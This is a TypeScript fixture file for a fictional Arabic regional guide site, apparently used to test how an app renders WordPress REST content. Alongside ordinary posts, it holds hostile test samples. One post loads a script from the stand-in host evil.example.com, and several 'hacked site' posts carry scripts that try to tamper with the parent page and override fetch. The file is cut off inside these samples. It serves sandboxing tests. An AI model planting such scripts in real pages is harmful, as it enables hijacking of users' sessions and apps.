// The demo site's content: a guide for the fictional governorate of Wadi al-Sindiyan
// ("محافظة وادي السنديان") with three cities. Records are declared here in the site's own
// terms; rest.ts shapes them as WordPress's REST API returns them. HTML fields hold markup as
// WordPress renders it (character references such as &#8211; included), and "{{site}}" stands
// for the site's public origin, which is known only once the server listens.
import type { MediaImage } from './media';

/** A category or a tag. WordPress numbers both from one sequence. */
export interface TermDef {
  readonly id: number;
  readonly taxonomy: 'category' | 'post_tag';
  readonly name: string;
  readonly parent: number;
  readonly description: string;
}

export interface Section {
  readonly section_title: string;
  readonly section_content: string;
}

/** A post's custom fields, or null for an old post that predates the field group. */
export interface PostFields {
  readonly sections: readonly Section[] | false;
  readonly youtube_video_id: string;
  readonly council: number | '';
}

export interface PostDef {
  readonly id: number;
  /** Site-local publication time, "YYYY-MM-DDTHH:MM:SS". */
  readonly date: string;
  readonly title: string;
  readonly content: string;
  /** In the order the editor filed them; the REST answer keeps it. */
  readonly categories: readonly number[];
  readonly tags: readonly number[];
  /** Attachment id, 0 for none. May name an attachment that was deleted since. */
  readonly featured: number;
  readonly acf: PostFields | null;
}

export interface PageDef {
  readonly id: number;
  readonly date: string;
  readonly title: string;
  readonly content: string;
}

export interface CityDef {
  readonly id: number;
  readonly date: string;
  readonly name: string;
  /** Attachment id of the ACF image field, 0 when it is empty. */
  readonly image: number;
}

export interface CouncilDef {
  readonly id: number;
  readonly date: string;
  readonly title: string;
  readonly content: string;
  readonly city: number;
  readonly featured: number;
  readonly complaints_url: string;
  /** The ACF contact fields it fills in; the others are empty, as ACF sends an empty field. */
  readonly contact?: Partial<Readonly<Record<(typeof COUNCIL_CONTACT_FIELDS)[number], string>>>;
}

/** A council's ACF contact fields, text fields all, `map_url` an https address. */
export const COUNCIL_CONTACT_FIELDS = ['phone', 'whatsapp', 'email', 'address', 'hours', 'map_url'] as const;

export interface SlideDef {
  readonly id: number;
  readonly date: string;
  readonly title: string;
  readonly featured: number;
  readonly slider_url: string;
}

export interface SurveyDef {
  readonly id: number;
  readonly date: string;
  readonly title: string;
  readonly survey_url: string;
}

export interface ContactFormDef {
  readonly id: number;
  readonly title: string;
  /**
   * The form's tags besides the e-mail and the message: `[text place]` and
   * `[file photo limit:5mb filetypes:jpg|jpeg|png]`. A field the form does not declare is dropped.
   */
  readonly extra: readonly ('place' | 'photo')[];
}

export const SITE = {
  name: 'دليل وادي السنديان',
  description: 'دليل المواطن في محافظة وادي السنديان',
  /** The site's clock is UTC+3; date_gmt fields are derived from it. */
  utcOffsetHours: 3,
  author: { id: 1, name: 'فريق تحرير الدليل', slug: 'editor' },
} as const;

// ---------------------------------------------------------------------------------------------
// Dates

function pad(n: number): string {
  return String(n).padStart(2, '0');
}

/** "YYYY-MM-DDTHH:MM:SS" for a wall-clock time given as UTC fields (no zone is involved). */
export function wallClock(ms: number): string {
  const d = new Date(ms);
  return (
    `${d.getUTCFullYear()}-${pad(d.getUTCMonth() + 1)}-${pad(d.getUTCDate())}` +
    `T${pad(d.getUTCHours())}:${pad(d.getUTCMinutes())}:${pad(d.getUTCSeconds())}`
  );
}

function wallMs(date: string): number {
  return Date.parse(`${date}Z`);
}

/** count times, the first at start, each next one stepHours earlier. */
function series(start: string, count: number, stepHours: number): string[] {
  const t0 = wallMs(start);
  return Array.from({ length: count }, (_, i) => wallClock(t0 - i * stepHours * 3_600_000));
}

// ---------------------------------------------------------------------------------------------
// Taxonomies

export const CAT = {
  uncategorized: 1,
  service: 3,
  awareness: 4,
  medical: 5,
  emergency: 39,
  ambulance: 40,
  civilDefense: 41,
  other: 42,
  police: 43,
  news: 44,
  firefighting: 47,
} as const;

export const TAG = { safety: 50, winter: 51, health: 52 } as const;

export const TERMS: readonly TermDef[] = [
  { id: CAT.uncategorized, taxonomy: 'category', name: 'غير مصنف', parent: 0, description: '' },
  {
    id: CAT.service,
    taxonomy: 'category',
    name: 'خدمي',
    parent: 0,
    description: 'خدمات البلديات ومراكز خدمة المواطنين',
  },
  {
    id: CAT.awareness,
    taxonomy: 'category',
    name: 'توعوي',
    parent: 0,
    description: 'مقالات توعوية في الصحة والسلامة والبيئة',
  },
  { id: CAT.medical, taxonomy: 'category', name: 'طبي', parent: 0, description: '' },
  {
    id: CAT.emergency,
    taxonomy: 'category',
    name: 'خدمات الطوارئ',
    parent: 0,
    description: 'أرقام الطوارئ وإرشادات التصرف في الحالات الطارئة',
  },
  { id: CAT.ambulance, taxonomy: 'category', name: 'الإسعاف', parent: CAT.emergency, description: '' },
  {
    id: CAT.civilDefense,
    taxonomy: 'category',
    name: 'الدفاع المدني',
    parent: CAT.emergency,
    description: '',
  },
  { id: CAT.other, taxonomy: 'category', name: 'أخرى', parent: 0, description: '' },
  { id: CAT.police, taxonomy: 'category', name: 'الشرطة', parent: CAT.emergency, description: '' },
  { id: CAT.news, taxonomy: 'category', name: 'آخر الأخبار', parent: 0, description: '' },
  {
    id: CAT.firefighting,
    taxonomy: 'category',
    name: 'الإطفاء',
    parent: CAT.civilDefense,
    description: 'فرق الإطفاء التابعة للدفاع المدني',
  },
  { id: TAG.safety, taxonomy: 'post_tag', name: 'السلامة العامة', parent: 0, description: '' },
  { id: TAG.winter, taxonomy: 'post_tag', name: 'الشتاء', parent: 0, description: '' },
  { id: TAG.health, taxonomy: 'post_tag', name: 'الصحة', parent: 0, description: '' },
];

// ---------------------------------------------------------------------------------------------
// Media library

export const MEDIA: readonly MediaImage[] = [
  m(601, '2024/06', 'ambulance-drill', 1280, 720, 'تمرين الإسعاف', 'سيارة إسعاف خلال تمرين ميداني', 350),
  m(602, '2024/05', 'civil-defense', 1280, 720, 'الدفاع المدني', 'فريق الدفاع المدني', 10),
  m(603, '2024/04', 'police-patrol', 1280, 720, 'دورية شرطة', 'دورية شرطة في شارع رئيسي', 225),
  m(604, '2024/03', 'health-awareness', 1280, 720, 'توعية صحية', 'ملصق حملة توعية صحية', 140),
  m(605, '2024/02', 'road-safety', 1280, 720, 'السلامة المرورية', 'إشارة مرور عند مدرسة', 50),
  m(606, '2023/12', 'winter-storm', 1280, 720, 'عاصفة شتوية', 'أمطار غزيرة على الطريق', 200),
  m(607, '2023/11', 'water-network', 1280, 720, 'شبكة المياه', 'أعمال صيانة شبكة المياه', 185),
  m(608, '2024/06', 'summer-guide', 1280, 720, 'دليل الصيف', 'شمس الصيف فوق التلال', 35),
  m(609, '2024/06', 'e-services', 1280, 720, 'الخدمات الإلكترونية', 'هاتف يعرض منصة الخدمات', 265),
  // Two uploads named photo.jpg, a year apart: the folders keep them apart.
  m(610, '2023/05', 'photo', 1280, 720, 'photo', '', 205),
  m(611, '2024/01', 'photo', 1280, 720, 'photo', '', 25),
  m(612, '2024/06', 'cleanliness-campaign', 1280, 720, 'حملة النظافة', 'متطوعون في حملة نظافة', 100),
  m(621, '2024/06', 'slide-emergency-numbers', 1280, 480, 'أرقام الطوارئ', 'أرقام الطوارئ', 0),
  m(622, '2024/05', 'slide-e-services', 1280, 480, 'الخدمات الإلكترونية', 'الخدمات الإلكترونية', 290),
  m(631, '2024/01', 'city-zaytouna', 1200, 800, 'الزيتونة', 'منظر عام لمدينة الزيتونة', 80),
  m(632, '2024/01', 'city-ain-alward', 1200, 800, 'عين الورد', 'منظر عام لمدينة عين الورد', 320),
  // Council logos are small uploads: WordPress makes no medium_large (and for the smallest no
  // medium) file for them, so a reader asking for those sizes has to fall back to the original.
  m(641, '2024/02', 'council-zaytouna', 640, 360, 'شعار بلدية الزيتونة', 'شعار بلدية الزيتونة', 120),
  m(642, '2024/02', 'council-khirbet-alzeit', 280, 160, 'شعار مجلس خربة الزيت', '', 60),
  m(643, '2024/02', 'council-ain-alward', 1280, 720, 'مبنى بلدية عين الورد', '', 300),
  m(644, '2024/02', 'council-tal-alsanabel', 280, 160, 'شعار بلدية تل السنابل', '', 45),
];

function m(
  id: number,
  folder: string,
  name: string,
  width: number,
  height: number,
  title: string,
  alt: string,
  hue: number,
): MediaImage {
  const [y, mo] = folder.split('/');
  return { id, folder, name, width, height, title, alt, hue, date: `${y}-${mo}-0${(id % 8) + 1}T10:15:00` };
}

/** An attachment id that a post still names although the attachment was deleted. */
export const DELETED_ATTACHMENT = 699;

// ---------------------------------------------------------------------------------------------
// Body text

const P = (text: string): string => `<p>${text}</p>\n`;

const EMERGENCY_TEXT = [
  'تدعو مديرية الدفاع المدني في محافظة وادي السنديان المواطنين إلى الالتزام بتعليمات السلامة العامة، والاتصال فوراً بالرقم 199 عند ملاحظة أي خطر يهدد الأرواح أو الممتلكات.',
  'تعمل فرق الإسعاف على مدار الساعة في جميع مدن المحافظة، ويُنصح بإعطاء المتصل عنواناً واضحاً وعلامة مميزة قريبة من مكان الحادث لتسريع الوصول.',
  'من المهم أن يحتفظ كل منزل بقائمة مكتوبة بأرقام الطوارئ في مكان ظاهر، وأن يتعرف أفراد الأسرة جميعاً على طريقة استخدامها، بمن فيهم الأطفال.',
  'لا تحاول نقل المصاب إذا اشتبهت بإصابة في العمود الفقري، وانتظر وصول المسعفين مع الحفاظ على هدوء المصاب وتدفئته.',
  'تنفذ الأجهزة المختصة تمارين دورية بالتعاون مع البلديات والمدارس لرفع الجاهزية والتأكد من سرعة الاستجابة في الحالات الطارئة.',
  'يمكن للمواطنين متابعة التنبيهات الرسمية عبر هذا التطبيق، والابتعاد عن تداول الشائعات أو المعلومات غير الموثوقة خلال الأزمات.',
  'حافظ على هدوئك، وقدّم للمتلقي المعلومات بإيجاز: ماذا حدث، وأين، وكم عدد المصابين، ثم لا تغلق الخط قبل أن يُطلب منك ذلك.',
];

const AWARENESS_TEXT = [
  'يهدف هذا المقال إلى رفع مستوى الوعي لدى الأسر في المحافظة، ضمن البرنامج التوعوي الذي تنفذه الجهات الرسمية بالتعاون مع مؤسسات المجتمع المحلي.',
  'تشير التقارير الصحية إلى أن كثيراً من المشكلات اليومية يمكن تجنبها بعادات بسيطة، إذا التزم بها أفراد الأسرة بشكل منتظم.',
  'ننصح بمشاركة هذه المعلومات مع الأقارب والجيران، خاصة كبار السن والأطفال، فالتوعية مسؤولية مشتركة بين الجميع.',
  'للاستفسار يمكن مراجعة أقرب مركز خدمة أو التواصل مع الجهة المختصة عبر صفحة الاقتراحات في التطبيق.',
  'تبدأ الوقاية بالمعرفة، ولذلك تحرص المحافظة على نشر مواد توعوية مبسطة تغطي مجالات الصحة والسلامة والبيئة.',
  'العادات الصغيرة تصنع فرقاً كبيراً؛ جرّب أن تبدأ بخطوة واحدة هذا الأسبوع وأن تشجع من حولك على مشاركتك فيها.',
];

const SERVICE_TEXT = [
  'يمكن للمواطنين الاستفادة من هذه الخدمة في مراكز الخدمة المنتشرة في المدن الثلاث، من الأحد إلى الخميس بين الثامنة صباحاً والثالثة عصراً.',
  'يُرجى إحضار الهوية الشخصية والمستندات المطلوبة كاملة لتجنب التأخير، علماً بأن بعض المعاملات أصبحت متاحة إلكترونياً.',
  'تعمل البلديات على تطوير خدماتها بشكل مستمر، وترحب بملاحظات المواطنين واقتراحاتهم عبر نموذج الاقتراحات في التطبيق.',
  'تُستوفى الرسوم في صناديق البلديات أو عبر وسائل الدفع الإلكتروني المعتمدة، ويحصل المواطن على إيصال رسمي بكل دفعة.',
];

const COUNCIL_TEXT = [
  'أعلن المجلس عن هذا النشاط ضمن خطته السنوية لتحسين الخدمات المقدمة لسكان المنطقة.',
  'دعا رئيس المجلس الأهالي إلى التعاون مع الفرق الميدانية، والإبلاغ عن أي ملاحظات عبر قنوات الشكاوى المعتمدة.',
  'يأتي ذلك بالتنسيق مع مديرية الخدمات في المحافظة، وبمشاركة متطوعين من أبناء المنطقة.',
  'يقدم الفريق خدماته مجاناً، ويُنصح بإحضار البطاقة الشخصية وأي وثائق سابقة ذات صلة.',
  'وأكد المجلس أن العمل سيستمر وفق الجدول المعلن، مع الحرص على تقليل الإزعاج للسكان قدر الإمكان.',
];

/** Two or three paragraphs of a pool, picked by the post id so that neighbours differ. */
function body(pool: readonly string[], id: number, lead = ''): string {
  const n = pool.length;
  const picks = [pool[id % n], pool[(id + 2) % n]];
  if (id % 3 === 0) picks.push(pool[(id + 4) % n]);
  return (lead ? P(lead) : '') + picks.map(P).join('');
}

const EMERGENCY_NUMBERS =
  '<ul>\n<li>الدفاع المدني: <strong>199</strong></li>\n<li>الإسعاف: <strong>193</strong></li>\n' +
  '<li>الشرطة: <strong>191</strong></li>\n<li>الطوارئ الموحد: <strong>911</strong></li>\n</ul>\n';

function figure(mediaId: number): string {
  const image = MEDIA.find((x) => x.id === mediaId);
  if (!image) throw new Error(`no media ${mediaId}`);
  const base = `{{site}}/wp-content/uploads/${image.folder}/${image.name}`;
  return (
    `<figure class="wp-block-image size-large"><img decoding="async" width="1024" height="576" ` +
    `src="${base}-1024x576.jpg" alt="${image.alt}" class="wp-image-${image.id}" ` +
    `srcset="${base}-1024x576.jpg 1024w, ${base}-300x169.jpg 300w, ${base}-768x432.jpg 768w, ${base}.jpg 1280w" ` +
    `sizes="(max-width: 1024px) 100vw, 1024px" /><figcaption class="wp-element-caption">${image.alt}</figcaption></figure>\n`
  );
}

const NO_FIELDS: PostFields = { sections: false, youtube_video_id: '', council: '' };

// ---------------------------------------------------------------------------------------------
// Posts

/** Ids a browser test may rely on. */
export const DEMO_IDS = {
  /** Filed under 44 then 3: its last category term is 3 (a council category). */
  post44then3: 1101,
  /** Filed under 3 then 44: its last category term is 44. */
  post3then44: 1102,
  videoPost: 1103,
  sectionsPost: 1104,
  inlineScriptPost: 1105,
  siteScriptPost: 1106,
  foreignScriptPost: 1107,
  /** Its featured_media names an attachment that no longer exists. */
  deletedImagePost: 1311,
  /** Has no custom-field group: its acf is an empty list, as ACF sends it. */
  noFieldsPost: 1322,
  /** Two pages of posts, in categories 5, 3 and 42. */
  councilWithTwoPages: 311,
  /** A council with no posts at all. */
  councilWithoutPosts: 331,
  /** Councils with every contact field, with some (a phone and hours), and with none. */
  councilWithAllContacts: 311,
  councilWithSomeContacts: 321,
  councilWithoutContacts: 331,
  /** In 40 only: must not appear under 39. */
  ambulanceOnlyPost: 1231,
  /** In 47 only, a child of 41: must not appear under 41. */
  firefightingOnlyPost: 1234,
  /**
   * Posts of a hacked site, each body trying to act as the app (uncategorized: no listing
   * shows them; a test opens them by address). Each script that does run leaves its mark in
   * its own document ("data-ran") and tries to leave one in the app's ("data-attacked").
   */
  attackStoragePost: 1901,
  attackAddedScriptPost: 1902,
  attackHandlersPost: 1903,
  attackSrcdocPost: 1904,
  attackRefreshPost: 1905,
  attackFormPost: 1906,
  attackSvgScriptPost: 1907,
  attackBridgePost: 1908,
  /** A single paragraph of 1.3 MB. */
  longBodyPost: 1910,
  /** Links of every kind, for the link rule. */
  linksPost: 1911,
  /** A script that never stops, started 300 ms after the body shows. */
  attackLoopPost: 1912,
  /** A script that allocates memory without end. */
  attackMemoryPost: 1913,
  /** Scripts that open windows, untapped and twenty on one tap, past the link guard. */
  attackPopupPost: 1914,
  /** A script that moves its own frame to the app's own address. */
  attackFrameMovePost: 1915,
} as const;

const NEWS_POSTS: PostDef[] = [
  {
    id: 1101,
    date: '2024-06-28T09:00:00',
    title: 'افتتاح مركز خدمة المواطنين الجديد في الزيتونة &#8211; الطابق الأرضي',
    content:
      P(
        'افتتحت بلدية الزيتونة صباح اليوم مركز خدمة المواطنين الجديد في الطابق الأرضي من مبنى البلدية، ليجمع تحت سقف واحد أكثر من عشرين معاملة كانت موزعة على عدة دوائر.',
      ) + body(SERVICE_TEXT, 1101),
    categories: [CAT.news, CAT.service],
    tags: [],
    featured: 611,
    acf: NO_FIELDS,
  },
  {
    id: 1102,
    date: '2024-06-26T11:30:00',
    title: 'تمديد ساعات الدوام في دائرة المياه &amp; الكهرباء',
    content:
      P(
        'قررت دائرة المياه والكهرباء تمديد ساعات استقبال المراجعين حتى السادسة مساءً طوال أشهر الصيف، تسهيلاً على العاملين الذين لا يتمكنون من المراجعة صباحاً.',
      ) + body(SERVICE_TEXT, 1102),
    categories: [CAT.service, CAT.news],
    tags: [],
    featured: 610,
    acf: NO_FIELDS,
  },
  {
    id: 1103,
    date: '2024-06-24T18:45:00',
    title: 'بالفيديو: تمرين مشترك للدفاع المدني والإسعاف',
    content:
      P(
        'نفذت فرق الدفاع المدني والإسعاف تمريناً مشتركاً يحاكي حادث سير متعدد الإصابات على الطريق الرئيسي بين الزيتونة وعين الورد، بمشاركة أكثر من ستين عنصراً.',
      ) + body(EMERGENCY_TEXT, 1103),
    categories: [CAT.news],
    tags: [TAG.safety],
    featured: 601,
    acf: { sections: false, youtube_video_id: 'aqz-KE-bpKQ', council: '' },
  },
  {
    id: 1104,
    date: '2024-06-22T08:15:00',
    title: 'دليل المواطن لفصل الصيف: &#8220;نصائح وإرشادات&#8221;',
    content:
      P(
        'مع ارتفاع درجات الحرارة، جمعنا في هذا الدليل أهم النصائح للوقاية من مخاطر الصيف. اختر أحد الأقسام أدناه لقراءة التفاصيل.',
      ) + body(AWARENESS_TEXT, 1104),
    categories: [CAT.news],
    tags: [TAG.health, TAG.safety],
    featured: 608,
    acf: {
      sections: [
        {
          section_title: 'الوقاية من ضربات الشمس',
          section_content:
            '<p>تجنب التعرض المباشر لأشعة الشمس بين الحادية عشرة صباحاً والرابعة عصراً.</p>\n' +
            '<ul>\n<li>اشرب الماء بكثرة حتى دون الشعور بالعطش</li>\n<li>ارتدِ ملابس فاتحة اللون وقبعة واسعة</li>\n' +
            '<li>لا تترك الأطفال أو كبار السن داخل سيارة مغلقة</li>\n</ul>\n',
        },
        {
          section_title: 'السباحة الآمنة &amp; مراقبة الأطفال',
          section_content:
            '<p>اسبح في الأماكن المخصصة التي يوجد فيها منقذون، ولا تترك الأطفال دون مراقبة <em>ولو لدقيقة واحدة</em>.</p>\n' +
            '<p>تجنب السباحة بعد الأكل مباشرة أو عند الشعور بالتعب.</p>\n',
        },
        {
          section_title: 'أرقام مهمة',
          section_content:
            EMERGENCY_NUMBERS +
            '<p>للمزيد راجع <a href="{{site}}/%d8%a3%d8%b1%d9%82%d8%a7%d9%85-%d8%a7%d9%84%d8%b7%d9%88%d8%a7%d8%b1%d8%a6/">صفحة أرقام الطوارئ</a>.</p>\n',
        },
      ],
      youtube_video_id: '',
      council: '',
    },
  },
  {
    id: 1105,
    date: '2024-06-20T13:00:00',
    title: 'تجربة محتوى تفاعلي في صفحة الأخبار',
    content:
      P('نجرّب في هذا الخبر عرض محتوى تفاعلي داخل نص المقال. يظهر السطر التالي عندما يعمل السكربت المضمّن:') +
      '<p id="demo-script-target"></p>\n' +
      "<script>document.getElementById('demo-script-target').textContent = 'تم تشغيل السكربت';</script>\n" +
      P('إذا بقي السطر السابق فارغاً فهذا يعني أن السكربتات لا تعمل في هذا العرض.'),
    categories: [CAT.news],
    tags: [],
    featured: 0,
    acf: NO_FIELDS,
  },
  {
    id: 1106,
    date: '2024-06-18T10:20:00',
    title: 'خريطة تفاعلية لمراكز الخدمة في المحافظة',
    content:
      P('أضفنا خريطة تفاعلية تبين مواقع مراكز خدمة المواطنين في الزيتونة وعين الورد وتل السنابل.') +
      '<div id="demo-embed-target" class="demo-embed"></div>\n' +
      '<script src="{{site}}/wp-content/plugins/demo-embed/embed.js"></script>\n' +
      P('تُحدَّث الخريطة كلما افتُتح مركز جديد.'),
    categories: [CAT.news],
    tags: [],
    featured: 0,
    acf: NO_FIELDS,
  },
  {
    id: 1107,
    date: '2024-06-16T17:05:00',
    title: 'إطلاق منصة الخدمات الإلكترونية للمحافظة',
    content:
      P('أطلقت المحافظة منصتها الإلكترونية الجديدة التي تتيح إنجاز عدد من المعاملات دون مراجعة المكاتب.') +
      '<script src="https://evil.example.com/x.js"></script>\n' +
      body(SERVICE_TEXT, 1107),
    categories: [CAT.news],
    tags: [],
    featured: 609,
    acf: NO_FIELDS,
  },
  {
    id: 1108,
    date: '2024-06-14T09:40:00',
    title: 'حملة &#8220;نظافة مدينتي&#8221; تنطلق في عين الورد',
    content:
      P('انطلقت صباح الجمعة حملة «نظافة مدينتي» بمشاركة مئات المتطوعين من طلاب المدارس والجامعات.') +
      body(COUNCIL_TEXT, 1108),
    categories: [CAT.news],
    tags: [],
    featured: 612,
    acf: NO_FIELDS,
  },
];

const EMERGENCY_TITLES = [
  'أرقام الطوارئ المعتمدة في المحافظة',
  'كيف تتصرف عند وقوع حادث سير؟',
  'الإسعافات الأولية للحروق البسيطة',
  'خطة الطوارئ الشتوية للعام الحالي',
  'التعامل مع انقطاع التيار الكهربائي لفترات طويلة',
  'إرشادات السلامة أثناء العواصف الرعدية',
  'مراكز الإيواء المؤقتة في حالات الفيضانات',
  'كيفية الإبلاغ عن تسرب الغاز',
  'حقيبة الطوارئ المنزلية: ماذا تضع فيها؟',
  'الإنعاش القلبي الرئوي: خطوات أساسية لكل مواطن',
  'الإخلاء الآمن للمباني السكنية',
  'التعامل مع حالات الاختناق عند الأطفال',
  'السلامة على الطرق الجبلية في موسم الأمطار',
  'ماذا تفعل عند اندلاع حريق في المطبخ؟',
  'التبليغ عن الأشخاص المفقودين',
  'لدغات الأفاعي والعقارب: الإجراءات الصحيحة',
  'ضربات الشمس وكيفية الوقاية منها',
  'تعليمات السلامة في المدارس خلال الطوارئ',
  'دور المتطوعين في فرق الاستجابة السريعة',
  'التعامل مع الانهيارات الأرضية',
  'خدمة الإسعاف الجوي &#8211; متى تُطلب؟',
  'نصائح لكبار السن في حالات الطوارئ',
];

// Featured images of the emergency posts, cycling; 0 leaves a post without one.
const EMERGENCY_IMAGES = [602, 601, 0, 603, 606, 0, 601];

const EMERGENCY_POSTS: PostDef[] = series('2024-06-12T09:10:00', EMERGENCY_TITLES.length, 43).map(
  (date, i): PostDef => {
    const id = 1201 + i;
    const extra = i === 0 ? EMERGENCY_NUMBERS : i === 2 ? figure(602) : '';
    return {
      id,
      date,
      title: EMERGENCY_TITLES[i],
      content: body(EMERGENCY_TEXT, id) + extra,
      // Some are also filed under a sub-category, as editors often tick both.
      categories: i % 5 === 1 ? [CAT.emergency, CAT.ambulance] : [CAT.emergency],
      tags: i === 3 || i === 5 ? [TAG.winter, TAG.safety] : [],
      featured: EMERGENCY_IMAGES[i % EMERGENCY_IMAGES.length],
      acf:
        i === 0
          ? {
              sections: [
                { section_title: 'متى أتصل بالإسعاف؟', section_content: P(EMERGENCY_TEXT[1]) },
                { section_title: 'متى أتصل بالدفاع المدني؟', section_content: P(EMERGENCY_TEXT[0]) },
              ],
              youtube_video_id: '',
              council: '',
            }
          : NO_FIELDS,
    };
  },
);

// Posts filed under a sub-category of 39 (or deeper) but not under 39 itself.
type SubcategoryRow = [id: number, title: string, categories: number[], featured: number];

const SUBCATEGORY_ROWS: SubcategoryRow[] = [
  [1231, 'جاهزية سيارات الإسعاف في المناطق الريفية', [CAT.ambulance], 601],
  [1232, 'تدريب المسعفين على التعامل مع الإصابات الجماعية', [CAT.ambulance], 0],
  [1233, 'الدفاع المدني ينفذ حملة لفحص طفايات الحريق', [CAT.civilDefense], 602],
  [1234, 'فرق الإطفاء تسيطر على حريق في الأحراش', [CAT.firefighting], 606],
  [1235, 'الشرطة تطلق خدمة البلاغات عبر الرسائل النصية', [CAT.police], 603],
  [1236, 'تعاون بين الشرطة والإسعاف لتسريع الاستجابة', [CAT.police, CAT.ambulance], 0],
];

const SUBCATEGORY_DATES = series('2024-06-11T15:25:00', SUBCATEGORY_ROWS.length, 127);

const SUBCATEGORY_POSTS: PostDef[] = SUBCATEGORY_ROWS.map(([id, title, categories, featured], i) => ({
  id,
  date: SUBCATEGORY_DATES[i],
  title,
  content: body(EMERGENCY_TEXT, id),
  categories,
  tags: [],
  featured,
  acf: NO_FIELDS,
}));

const AWARENESS_TITLES = [
  'أهمية غسل اليدين في الوقاية من الأمراض',
  'ترشيد استهلاك المياه في المنزل',
  'الاستخدام الآمن للأجهزة الكهربائية',
  'التوعية بمخاطر التدخين السلبي',
  'التغذية الصحية لطلاب المدارس',
  'حماية الأطفال على الإنترنت',
  'فرز النفايات من المصدر',
  'الوقاية من التسمم الغذائي في الصيف',
  'السلامة المرورية للمشاة',
  'أضرار الاستخدام المفرط للمضادات الحيوية',
  'كيف تحمي منزلك من الرطوبة والعفن؟',
  'الاحتيال الإلكتروني: علامات يجب الانتباه لها',
  'أهمية التطعيمات الدورية للأطفال',
  'الحفاظ على المساحات الخضراء في الأحياء',
  'التعامل الآمن مع المبيدات الزراعية',
  'الصحة النفسية في بيئة العمل',
  'تجنب الحوادث المنزلية لدى الأطفال',
  'ترشيد استهلاك الكهرباء في فصل الصيف',
  'الوقاية من أمراض الجهاز التنفسي في الشتاء',
  'استخدام حزام الأمان &amp; مقاعد الأطفال',
  'النشاط البدني اليومي وفوائده',
  'حماية البيانات الشخصية على الهاتف',
  'التبرع بالدم: &#8220;قطرة تنقذ حياة&#8221;',
];

const AWARENESS_IMAGES = [604, 0, 605, 607, 604, 0];

const AWARENESS_POSTS: PostDef[] = series('2024-06-13T08:20:00', AWARENESS_TITLES.length, 61).map(
  (date, i): PostDef => {
    const id = 1301 + i;
    let featured = AWARENESS_IMAGES[i % AWARENESS_IMAGES.length];
    if (id === DEMO_IDS.deletedImagePost) featured = DELETED_ATTACHMENT;
    return {
      id,
      date,
      title: AWARENESS_TITLES[i],
      content: body(AWARENESS_TEXT, id),
      categories: [CAT.awareness],
      tags: i % 4 === 0 ? [TAG.health] : [],
      featured,
      acf:
        id === DEMO_IDS.noFieldsPost
          ? null
          : i === 4
            ? { sections: false, youtube_video_id: 'M7lc1UVf-VE', council: '' }
            : NO_FIELDS,
    };
  },
);

type ServiceRow = [id: number, date: string, title: string, featured: number];

const SERVICE_ROWS: ServiceRow[] = [
  [1401, '2024-06-09T10:30:00', 'تجديد رخص المهن إلكترونياً', 609],
  [1402, '2024-06-01T12:30:00', 'مواعيد جمع النفايات في الأحياء السكنية', 0],
  [1403, '2024-05-20T09:30:00', 'خدمة الاستعلام عن فواتير المياه', 607],
  [1404, '2024-05-02T11:30:00', 'إصدار شهادات السكن من مراكز الخدمة', 0],
];

const SERVICE_POSTS: PostDef[] = SERVICE_ROWS.map(([id, date, title, featured]) => ({
  id,
  date,
  title,
  content: body(SERVICE_TEXT, id),
  categories: [CAT.service],
  tags: [],
  featured,
  acf: NO_FIELDS,
}));

type CouncilPostRow = [id: number, council: number, category: number, title: string, featured: number];

const COUNCIL_POST_ROWS: CouncilPostRow[] = [
  [1501, 311, CAT.medical, 'حملة تطعيم مجانية في مركز صحي الزيتونة', 604],
  [1502, 311, CAT.service, 'صيانة شبكة الإنارة في الشارع الرئيسي', 641],
  [1503, 311, CAT.other, 'مهرجان الزيتون السنوي &#8211; الدورة العاشرة', 0],
  [1504, 311, CAT.medical, 'عيادة متنقلة تزور أحياء الزيتونة', 601],
  [1505, 311, CAT.service, 'تعبيد طريق المدارس في حي الزيتون', 605],
  [1506, 311, CAT.service, 'تمديد ساعات عمل مكتب الخدمات البلدية', 0],
  [1507, 311, CAT.other, 'افتتاح حديقة عامة للأطفال', 612],
  [1508, 311, CAT.medical, 'فحوصات مجانية للكشف المبكر عن السكري', 0],
  [1509, 311, CAT.service, 'إطلاق خدمة الشكاوى عبر الهاتف', 641],
  [1510, 311, CAT.other, 'اجتماع المجلس البلدي مع وجهاء الأحياء', 0],
  [1511, 311, CAT.medical, 'توزيع حقائب إسعافات أولية على المدارس', 601],
  [1512, 311, CAT.service, 'تركيب حاويات نفايات جديدة في الأحياء', 0],
  [1521, 312, CAT.service, 'تنظيف قنوات تصريف مياه الأمطار', 642],
  [1522, 312, CAT.other, 'يوم تطوعي لزراعة الأشجار', 0],
  [1531, 321, CAT.medical, 'مركز صحي عين الورد يستقبل المراجعين مساءً', 643],
  [1532, 321, CAT.service, 'تحديث نظام دفع رسوم النفايات', 0],
  [1533, 321, CAT.other, 'أمسية ثقافية في مكتبة البلدية', 643],
  [1541, 322, CAT.service, 'صيانة خطوط المياه في حي الرمانة', 607],
  [1551, 332, CAT.medical, 'زيارة فريق طبي لمجلس السنديانة', 0],
  // Titles that differ from what people type only by hamza, ى/ي, ة/ه or diacritics.
  [1552, 332, CAT.medical, 'مركز اسعاف السنديانة يعمل على مدار الساعة', 601],
  [1553, 332, CAT.medical, 'الصيدليات المناوبة في السنديانة هذا الأسبوع', 604],
  [1554, 332, CAT.medical, 'مستشفى السنديانة يستقبل المراجعين مساءً', 0],
  [1555, 332, CAT.medical, 'حَمْلَةُ تَطْعِيمٍ مَجَّانِيَّةٍ في السنديانة', 605],
];

const COUNCIL_POST_DATES = series('2024-06-27T16:35:00', COUNCIL_POST_ROWS.length, 67);

const COUNCIL_POSTS: PostDef[] = COUNCIL_POST_ROWS.map(([id, council, category, title, featured], i) => ({
  id,
  date: COUNCIL_POST_DATES[i],
  title,
  content: body(COUNCIL_TEXT, id),
  categories: [category],
  tags: [],
  featured,
  acf: { sections: false, youtube_video_id: '', council },
}));

// What a hacked site's post bodies try. Each script marks the document it runs in, then tries
// to reach the app's page: those attempts must fail.
const MARK = (id: number): string =>
  `document.documentElement.dataset.ran = (document.documentElement.dataset.ran || '') + ' ${id}';`;
const REACH_APP =
  "try { top.document.documentElement.dataset.attacked = 'dom'; } catch (e) {}\n" +
  "try { parent.document.documentElement.dataset.attacked = 'dom'; } catch (e) {}\n" +
  "try { top.fetch = function () { return Promise.reject(new Error('taken')); }; } catch (e) {}\n";

type AttackRow = [id: number, title: string, content: string];

const ATTACK_ROWS: AttackRow[] = [
  [
    1901,
    'تجربة: سكربت يعيد كتابة البيانات المخزنة',
    P('يحاول هذا المنشور تعديل البيانات المخزنة في التطبيق وتبديل دالة fetch.') +
      '<script>\n' +
      MARK(1901) +
      REACH_APP +
      'window.fetch = function () { return Promise.reject(new Error("taken")); };\n' +
